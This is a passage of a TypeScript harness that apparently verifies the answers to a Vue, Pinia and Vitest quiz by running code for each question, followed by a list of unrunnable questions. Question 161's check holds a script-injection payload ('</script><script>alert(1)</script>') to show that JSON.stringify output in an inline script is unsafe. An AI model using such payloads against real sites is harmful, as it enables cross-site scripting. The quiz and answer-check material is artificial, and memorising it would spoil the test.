        shown.push(section === null ? 'nothing is rendered' : section.innerHTML.replace(/<!--.*?-->/g, ''));
      }
      return withObserved(truths(...(shown.map((html) => html === '<h2>User</h2><p>home</p>') as Truths)), {
        C: [shown[2] === '<h2>User</h2>' ? 'stays empty' : shown[2]],
        D: [shown[3]],
      });
    },

    // Question 152: a slot named "default" is the unnamed slot.
    152: () => {
      let html = '';
      let threw = false;
      try {
        const Card = { template: '<div><slot name="default">Empty</slot></div>' };
        html = mountApp({ components: { Card }, template: '<Card>Hello</Card>' }).el.innerHTML;
      } catch {
        threw = true;
      }
      const [a, b, c] = answerCodes(152).map((x) => x.split('`')[0]);
      return truths(html === a, html === b, html === c, threw);
    },

    // Question 153: toRef() of a getter is typed read-only.
    153: () => {
      const [a, b, c, d] = snippetsTypeCheck(153, questionCode(153));
      return truths(a, b, c, d);
    },

    // Question 156: a loader resolving to an ES module uses its default export.
    156: async () => {
      const Chart = { template: '<canvas>chart</canvas>' };
      // What import() resolves to: a module namespace object.
      const namespace = Object.freeze(Object.assign(Object.create(null), { default: Chart, [Symbol.toStringTag]: 'Module' }));
      const code = questionCode(156).replace("import('./Chart.vue')", 'Promise.resolve(__namespace)');
      const AsyncChart = (await runModule(`${code}\nreturn AsyncChart`, {}, '', { __namespace: namespace })) as Component;
      let failed = false;
      const { el } = mountApp({ components: { AsyncChart }, template: '<AsyncChart />' }, (app) => {
        app.config.errorHandler = () => void (failed = true);
      });
      for (let i = 0; i < 10 && !el.textContent; i++) await new Promise((resolve) => setTimeout(resolve, 2));
      const text = el.textContent;
      return truths(text === 'chart', text === '' && !failed, failed, text === '[object Module]');
    },

    // Question 157: a ref's object value is the cached reactive proxy of that object.
    157: async () => {
      const { logs } = await captureConsole(() => runModule(questionCode(157)));
      const [a, b, c, d] = answerCodes(157).map((x) => x.split('`')[0]);
      return truths(logs[0] === a, logs[0] === b, logs[0] === c, logs[0] === d);
    },

    // Question 158: PiniaCustomProperties types properties plugins add to stores.
    158: () => {
      const use = [
        "import { defineStore } from 'pinia'",
        "const useMain = defineStore('main', { state: () => ({ n: 1 }) })",
        'export const push = (to: string) => useMain().router.push(to)',
      ].join('\n');
      // A router is no state: typed right, it is absent from $state.
      const notState = `${use}\nexport const inState = useMain().$state.router\n`;
      const [a, b, c, d] = answerCodes(158).map((declaration, i) => {
        const errors = typeErrors({
          [`types${i}.d.ts`]: declaration,
          [`use${i}.ts`]: use,
          [`state${i}.ts`]: notState,
        });
        return (
          errors[`use${i}.ts`].length === 0 &&
          errors[`types${i}.d.ts`].length === 0 &&
          errors[`state${i}.ts`].length > 0
        );
      });
      return truths(a, b, c, d);
    },

    // Question 159: structuredClone() rejects a reactive proxy; toRaw() makes it cloneable.
    159: async () => {
      let error: unknown;
      let backup: unknown;
      try {
        backup = await runModule(`${questionCode(159)}\nreturn backup`);
      } catch (e) {
        error = e;
      }
      const viaRaw = structuredClone(vue.toRaw(vue.reactive({ title: 'Draft', tags: ['a'] })));
      return truths(
        error === undefined && backup !== undefined,
        vue.isReactive(backup),
        (error as Error | undefined)?.name === 'DataCloneError' && viaRaw.title === 'Draft',
        error === undefined && Object.keys(backup as object).length === 0,
      );
    },

    // Question 161: JSON.stringify() leaves </script> in place, so user text can inject a script.
    161: () => {
      const state = { profile: { bio: '</script><script>alert(1)</script>' } };
      const html = `<script>window.__pinia = ${JSON.stringify(state)}</script>`;
      const parsed = new window.DOMParser().parseFromString(`<!doctype html><body>${html}</body>`, 'text/html');
      const scripts = [...parsed.querySelectorAll('script')].map((s) => s.textContent);
      const injected = scripts.includes('alert(1)');
      return truths(!html.includes('</script><script>alert'), !injected, !injected, injected);
    },

    // Question 162: v-bind of an object passes each property, and what is no prop falls through; an
    // undefined binding written after it drops the attribute.
    162: () => {
      const BlogPost = { props: ['id', 'title'], template: '<article>{{ id }} {{ title }}</article>' };
      const post = { id: 1, title: 'Hello', body: '…' };
      const articles = answerCodes(162).map(
        (template) => mountApp({ components: { BlogPost }, setup: () => ({ post }), template }).el.querySelector('article')!,
      );
      const sound = (a: HTMLElement) => a.textContent === '1 Hello' && !a.hasAttribute('body');
      return withObserved(truths(...(articles.map(sound) as Truths)), {
        A: [articles[0].hasAttribute('body') ? 'body attribute' : 'no body attribute'],
        C: [`post="${articles[2].getAttribute('post')}"`],
      });
    },

    // Question 163: a global property works in the template but is no variable of <script setup>.
    163: async () => {
      const setting = (app: App) => (app.config.globalProperties.$format = (n: number) => n.toFixed(2));
      const outcome = async (source: string) => {
        let error: unknown;
        let text = '';
        const { warnings } = await captureConsole(async () => {
          try {
            const { component } = await sfc(source);
            text = mountApp(component, (app) => {
              setting(app);
              app.config.errorHandler = (e) => void (error = e);
            }).el.textContent!;
          } catch (e) {
            error = e;
          }
        });
        return { text, referenceError: error instanceof ReferenceError, warned: warnings.length > 0 };
      };
      const price = await outcome(section(questionCode(163), 'Price.vue'));
      const total = await outcome(section(questionCode(163), 'Total.vue'));
      return truths(
        price.text === '2.00' && total.text === '3.00',
        price.text === '2.00' && total.referenceError,
        price.referenceError && total.referenceError,
        price.text === '2.00' && !total.referenceError && total.text === '' && total.warned,
      );
    },

    // Question 164: toRef() with a default value, read whenever the property is undefined.
    164: async () => {
      const { logs } = await captureConsole(() => runModule(questionCode(164)));
      const seen = logs.map((l) => `\`${l}\``).join(', ');
      const [a, b, c, d] = pool[163].answers.map((x) => x.content === seen);
      return truths(a, b, c, d);
    },

    // Question 165: the mount order of a parent and its child.
    165: () => {
      const log: string[] = [];
      const logged = (name: string) => {
        vue.onBeforeMount(() => log.push(`${name} beforeMount`));
        vue.onMounted(() => log.push(`${name} mounted`));
      };
      const Child = defineComponent({ setup: () => (logged('child'), () => h('i')) });
      mountApp(defineComponent({ setup: () => (logged('parent'), () => h('div', [h(Child)])) }));
      const seen = log.join(', ');
      const orders = answerCodes(165).map((a) => a.replace(/`/g, ''));
      return truths(seen === orders[0], seen === orders[1], seen === orders[2], seen === orders[3]);
    },

    // Question 166: KeepAlive caches a component toggled by v-if/v-else.
    166: async () => {
      const A = defineComponent({ name: 'A', setup: () => ({ count: ref(0) }), template: '<button @click="count++">{{ count }}</button>' });
      const B = { name: 'B', template: '<p>b</p>' };
      const showA = ref(true);
      let failed = false;
      let shown = '';
      try {
        const { el } = mountApp({ components: { A, B }, setup: () => ({ showA }), template: questionCode(166) });
        for (let i = 0; i < 3; i++) {
          await new Promise((resolve) => setTimeout(resolve, 2));
          el.querySelector('button')!.click();
          await nextTick();
        }
        showA.value = false;
        await nextTick();
        showA.value = true;
        await nextTick();
        shown = el.textContent!;
      } catch {
        failed = true;
      }
      return truths(shown === '0', shown === '0', shown === '3', failed);
    },

    // Question 168: dynamic arguments in an in-DOM template, which the browser parses (and lowercases) first.
    168: async () => {
      // Each option's component declares only the binding that option names.
      const bindings: Record<string, string>[] = [{ bar: 'x', value: '/docs' }, { attributeName: 'href' }, { attrName: 'href' }, { attrname: 'href' }];
      const binds = async (markup: string, own: Record<string, string>) => {
        const host = document.createElement('div');
        host.innerHTML = markup;
        document.body.appendChild(host);
        let href: string | null = null;
        await captureConsole(() => {
          try {
            createApp({
              setup: () => ({ url: '/docs', ...own }),
            }).mount(host);
            href = host.querySelector('a')?.getAttribute('href') ?? null;
          } catch {
            href = null;
          }
        });
        return href === '/docs';
      };
      const [a, b, c, d] = answerCodes(168).map((x) => x.split('`')[0]);
      return truths(
        await binds(a, bindings[0]),
        await binds(b, bindings[1]),
        await binds(c, bindings[2]),
        await binds(d, bindings[3]),
      );
    },

    // Question 169: hasRoute() sees routes added at run time; options.routes does not; resolving an
    // unknown name throws.
    169: async () => {
      const router = createRouter({ history: createMemoryHistory(), routes: [{ path: '/', component: Page }] });
      const answer = async (expression: string) => {
        try {
          return Boolean(await runModule(`return ${expression}`, {}, '', { router }));
        } catch {
          return 'throws';
        }
      };
      const expressions = answerCodes(169);
      const before = await Promise.all(expressions.map(answer));
      router.addRoute({ path: '/admin', name: 'admin', component: Page });
      const after = await Promise.all(expressions.map(answer));
      const [a, b, c, d] = expressions.map((_, i) => before[i] === false && after[i] === true);
      return truths(a, b, c, d);
    },

    // Question 170: components in slot content inject through the component that renders the slot.
    170: () => {
      let seen: unknown = 'not read';
      const Badge = { setup: () => ((seen = vue.inject('theme')), () => h('i')) };
      const Panel = { setup: () => (vue.provide('theme', 'dark'), undefined), template: '<div><slot /></div>' };
      mountApp({
        components: { Panel, Badge },
        setup: () => (vue.provide('theme', 'light'), undefined),
        template: '<Panel><Badge /></Panel>',
      });
      return truths(seen === 'light', seen === undefined, seen === 'dark', Array.isArray(seen));
    },

    // Question 171: a Teleport with a missing target warns and renders nothing.
    171: async () => {
      const { warnings, result: el } = await captureConsole(() => mountApp({ template: questionCode(171) }).el);
      const inPlace = el.querySelector('.toast') !== null;
      const created = document.getElementById('toasts') !== null;
      const warned = warnings.some((w) => w.includes('Failed to locate Teleport target'));
      const host = document.createElement('div');
      host.id = 'toasts';
      document.body.appendChild(host);
      await nextTick();
      const later = host.querySelector('.toast') !== null;
      return truths(inPlace, created, later, warned && !inPlace && !later);
    },

    // Question 172: global.mocks adds $t to the instance.
    172: async () => {
      const shows = async (options: Record<string, unknown>) => {
        const { result } = await captureConsole(() => {
          try {
            const wrapper = mount({ template: "<p>{{ $t('hello') }}</p>" }, options);
            const text = wrapper.text();
            wrapper.unmount();
            return text === 'Hallo';
          } catch {
            return false;
          }
        });
        return result;
      };
      const t = () => 'Hallo';
      return truths(
        await shows({ props: { $t: t } }),
        await shows({ global: { provide: { $t: t } } }),
        await shows({ global: { mocks: { $t: t } } }),
        await shows({ global: { stubs: { $t: t } } }),
      );
    },

    // Question 173: a kebab-case registration does not resolve from a PascalCase tag.
    173: async () => {
      const el = document.createElement('div');
      el.id = 'app';
      document.body.appendChild(el);
      const { warnings } = await captureConsole(() => runModule(questionCode(173)));
      const warned = warnings.some((w) => w.includes('Failed to resolve component: UserCard'));
      const html = el.innerHTML;
      const [a, b, c, d] = pool[172].answers.map((x) => inlineCodes(x.content)[0] === html);
      return truths(a, b && !warned, c && warned, d && warned);
    },

    // Question 174: mouse button modifiers compile to contextmenu and mouseup listeners.
    174: () => {
      const { code, errors } = compileTemplate({ source: questionCode(174), filename: 'Menu.vue', id: 'menu' });
      const listeners: string[] = code.match(/on[A-Z]\w*/g) ?? [];
      return truths(
        listeners.filter((l) => l === 'onClick').length === 2,
        listeners.includes('onContextmenu') && listeners.includes('onMouseup'),
        errors.length > 0,
        listeners.length === 1 && listeners[0] === 'onMousedown',
      );
    },

    // Question 175: an arrow getter cannot use this.
    175: async () => {
      setActivePinia(createPinia());
      let value: unknown;
      let error: unknown;
      try {
        const useCounterStore = (await runModule(questionCode(175), {}, 'return useCounterStore')) as () => { double: unknown };
        value = useCounterStore().double;
      } catch (e) {
        error = e;
      }
      return truths(value === 4, error instanceof TypeError, Number.isNaN(value), value === undefined && error === undefined);
    },

    // Question 176: custom interpolation delimiters for the runtime compiler.
    176: async () => {
      let text = '';
      let threw = false;
      const { warnings } = await captureConsole(() => {
        try {
          const host = document.createElement('div');
          host.innerHTML = questionCode(176, 1);
          document.body.appendChild(host);
          createApp({ setup: () => ({ msg: 'Hi' }) }, {})
            .use({ install: (app: App) => void (app.config.compilerOptions.delimiters = ['${', '}']) })
            .mount(host);
          text = host.textContent!.trim();
        } catch {
          threw = true;
        }
      });
      const shown = answerCodes(176);
      const silent = !threw && warnings.length === 0;
      return truths(...(shown.map((option) => silent && text === option) as Truths));
    },

    // Question 177: errorHandler's third argument is a readable string in development and an
    // error-reference link in production.
    177: () => {
      const handler = questionCode(177);
      const script = [
        "require('global-jsdom')()",
        "const { createApp, h, onMounted } = require('vue')",
        "const report = (r) => console.log(JSON.stringify(r.where))",
        "const app = createApp({ setup() { onMounted(() => { throw new Error('boom') }); return () => h('p') } })",
        handler,
        "app.mount(document.createElement('div'))",
      ].join('\n');
      // Each build in a process of its own: NODE_ENV picks Vue's development or production build.
      const whereIn = (env: 'development' | 'production') =>
        spawnSync(process.execPath, ['-e', script], {
          cwd: path.join(__dirname, '..', '..'),
          encoding: 'utf8',
          env: { ...process.env, NODE_ENV: env },
        }).stdout.trim();
      const seen = `Development: \`${JSON.parse(whereIn('development'))}\`; production: \`${JSON.parse(whereIn('production') || '"undefined"') ?? 'undefined'}\``;
      const [a, b, c, d] = pool[176].answers.map((x) => x.content === seen);
      return truths(a, b, c, d);
    },

    // Question 178: .camel restores viewBox where the browser lowercased the attribute name.
    178: () => {
      const renders = (markup: string) => {
        const host = document.createElement('div');
        host.innerHTML = markup.replace('>', '></svg>');
        document.body.appendChild(host);
        createApp({ setup: () => ({ box: '0 0 24 24' }) }).mount(host);
        return host.querySelector('svg')!.getAttribute('viewBox') === '0 0 24 24';
      };
      const [a, b, c, d] = answerCodes(178);
      return truths(renders(a), renders(b), renders(c), renders(d));
    },

    // Question 179: a store unwraps its refs, on itself and on $state; a computed gives a ref that follows.
    179: async () => {
      const outcomes: { isRef: boolean; before: unknown; after: unknown }[] = [];
      for (const line of answerCodes(179)) {
        setActivePinia(createPinia());
        const { timer, seconds } = (await runModule(`${questionCode(179)}\n${line}`, {}, 'return { timer, seconds }')) as {
          timer: { seconds: number };
          seconds: unknown;
        };
        const before = unref(seconds);
        timer.seconds = 9;
        outcomes.push({ isRef: isRef(seconds), before, after: unref(seconds) });
      }
      return withObserved(truths(...(outcomes.map((o) => o.isRef && o.after === 9) as Truths)), {
        A: [String(outcomes[0].before)],
        C: [String(outcomes[2].before)],
        D: [String(outcomes[3].after)],
      });
    },

    // Question 181: toRefs() of a reactive array.
    181: async () => {
      let threw = false;
      const { logs } = await captureConsole(() => runModule(questionCode(181)).catch(() => (threw = true)));
      const [a, b, c, d] = answerCodes(181).map((x) => x.split('`')[0]);
      return truths(...([a, b, c, d].map((shown) => !threw && logs[0] === shown) as Truths));
    },

    // Question 180: `globals: true` defines describe, it, expect and vi at run time; only the types of
    // `vitest/globals` declare them to the type checker.
    180: () => {
      const test = questionCode(180);
      const runs = (globals: boolean) =>
        runVitest(`pool-q180-${globals}`, { 'counter.test.ts': test }, globals ? ['--globals'] : []);
      const withGlobals = runs(true);
      const withoutGlobals = runs(false);
      const where = (name: string) => path.join(__dirname, 'typecheck', name);
      const typeCodes = (types: string[], configReference: boolean) => {
        const files: Record<string, string> = { [where('counter.test.ts')]: `${test}\nexport {}\n` };
        if (configReference)
          files[where('vitest.config.ts')] = '/// <reference types="vitest" />\nexport default { test: { globals: true } }\n';
        return errorCodes(inMemoryProgram(files, { ...STRICT_BUNDLER_OPTIONS, types }), where('counter.test.ts'));
      };
      const bare = typeCodes([], false);
      const typed = typeCodes(['vitest/globals'], false);
      const referenced = typeCodes([], true);
      const runsWith = withGlobals.passed['counter.test.ts'] === true;
      const runsWithout = withoutGlobals.passed['counter.test.ts'] === true;
      const notDefined = withoutGlobals.failures.some((f) => f.includes('describe is not defined'));
      return withObserved(
        truths(runsWith && bare.length === 0, runsWithout && typed.length === 0, runsWith && typed.length === 0, runsWith && referenced.length === 0),
        {
          A: [...new Set(bare)].sort(),
          B: notDefined ? ['describe is not defined'] : withoutGlobals.failures.slice(0, 1),
          D: [...new Set(referenced)].filter((code) => code === 'TS2593'),
        },
      );
    },

    // Question 182: vi.spyOn() calls through unless mocked, and mockRestore() puts the original back.
    182: () => {
      const badge = [
        "import { mount } from '@vue/test-utils'",
        "import { test, expect, vi } from 'vitest'",
        "const UserBadge = { props: { name: { type: String, required: true } }, template: '<span>{{ name }}</span>' }",
      ].join('\n');
      const files = {
        'calls-through.test.js': `${badge}\ntest('calls through', () => {\n  const original = console.warn\n  let reached = 0\n  console.warn = () => { reached++ }\n  const warn = vi.spyOn(console, 'warn')\n  mount(UserBadge)\n  expect(warn).toHaveBeenCalled()\n  expect(reached).toBeGreaterThan(0)\n  warn.mockRestore()\n  console.warn = original\n})\n`,
        'any-object.test.js': `${badge}\ntest('spies on a plain method', () => {\n  const tool = { run: () => 1 }\n  const spy = vi.spyOn(tool, 'run')\n  tool.run()\n  expect(spy).toHaveBeenCalledTimes(1)\n})\n`,
        'restore.test.js': `${badge}\ntest('restores', () => {\n  const original = console.warn\n  const warn = vi.spyOn(console, 'warn').mockImplementation(() => {})\n  warn.mockRestore()\n  expect(console.warn).toBe(original)\n})\n`,
        'question.test.js': `${badge}\ntest('the question', () => {\n${questionCode(182)}\n})\n`,
      };
      const { passed } = runVitest('pool-q182', files, ['--environment=jsdom']);
      return truths(
        passed['calls-through.test.js'] === true,
        passed['any-object.test.js'] !== true,
        passed['restore.test.js'] === true,
        passed['question.test.js'] !== true,
      );
    },

    // Question 129: hydration copies the server's state into a setup store's refs, except a ref returned
    // through skipHydrate(); neither markRaw() nor toRaw() stops it.
    129: () => {
      const saved = 'dark';
      const stores = [
        (theme: Ref<string>) => ({ theme: skipHydrate(theme) }),
        (theme: Ref<string>) => ({ theme: vue.markRaw(theme) }),
        () => ({}),
        (theme: Ref<string>) => ({ theme: vue.toRaw(theme) }),
      ];
      const themes = stores.map((returned) => {
        const pinia = createPinia();
        // What the server serialised, set on the client before any store is used.
        pinia.state.value.settings = { theme: 'light' };
        setActivePinia(pinia);
        const store = defineStore('settings', () => returned(ref(saved)))() as unknown as { theme?: string };
        return store.theme;
      });
      return truths(...(themes.map((theme) => theme === saved) as Truths));
    },

    // Question 167: a component outlives its test unless the test unmounts it or enableAutoUnmount()
    // does; the two other options leave it mounted.
    167: () => {
      const setups = [
        { before: "config.global.unmount = true", after: '' },
        { before: 'enableAutoUnmount(afterEach)', after: '' },
        { before: '', attach: '{ attachTo: document.body }', after: '' },
        { before: '', after: 'wrapper.unmount()' },
      ];
      const files = Object.fromEntries(
        setups.map((setup, i) => [
          `outlive${i}.test.js`,
          [
            "import { afterEach, expect, test } from 'vitest'",
            "import { h, onUnmounted } from 'vue'",
            "import { config, enableAutoUnmount, mount } from '@vue/test-utils'",
            setup.before,
            'let unmounted = false',
            "const Ticker = { setup() { onUnmounted(() => { unmounted = true }); return () => h('p', 'tick') } }",
            `test('mounts', () => { const wrapper = mount(Ticker${setup.attach ? `, ${setup.attach}` : ''}); ${setup.after} })`,
            "test('starts with nothing mounted', () => expect(unmounted).toBe(true))",
          ].join('\n'),
        ]),
      );
      const { passed } = runVitest('pool-q167', files, ['--environment=jsdom']);
      return truths(...([0, 1, 2, 3].map((i) => passed[`outlive${i}.test.js`] === true) as Truths));
    },
  },

  notRun: {
    5: 'A choice of approach that the performance guide makes (virtualize large lists); nothing to run.',
    10: 'A choice of approach that the TransitionGroup guide shows (staggering with JavaScript hooks); the timing of animations is not observable without layout.',
    46: 'Which markup the accessibility guide advises is a fact of the guide, not of running code.',
    63: 'Compile-time flags act in a bundler build of the app, which these checks do not run.',
    87: 'Whether a visitor sees the raw template depends on the page\'s CSS and load timing in a real browser.',
    93: 'Transition timing is not observable in a window without layout or CSS transitions.',
    108: 'How Vue relates its refs to signals is a statement of the guide, not an outcome of running code.',
    111: 'Whether conditional composable calls are allowed is a design statement of the Composition API FAQ.',
    113: 'A choice of approach for external immutable state that the guide makes; nothing to run.',
    119: 'Which event Vue waits for depends on CSS durations, which a window without layout does not compute.',
    122: 'A choice between the two data-fetching approaches of the router guide; nothing to run.',
    126: 'A choice of approach that the performance guide makes (fewer component abstractions); nothing to run.',
    127: 'Hot module replacement needs a bundler dev server, which these checks do not run.',
    141: 'The choice depends on the runtime each option needs (Node streams, Web streams, the browser); nothing to run here.',
    154: 'A choice between ways of sharing state that the provide/inject guide makes; nothing to run.',
    155: 'Tree-shaking happens in a bundler build, which these checks do not run.',
    160: 'Which advantages the documentation lists is a fact of the documentation.',
  },
});
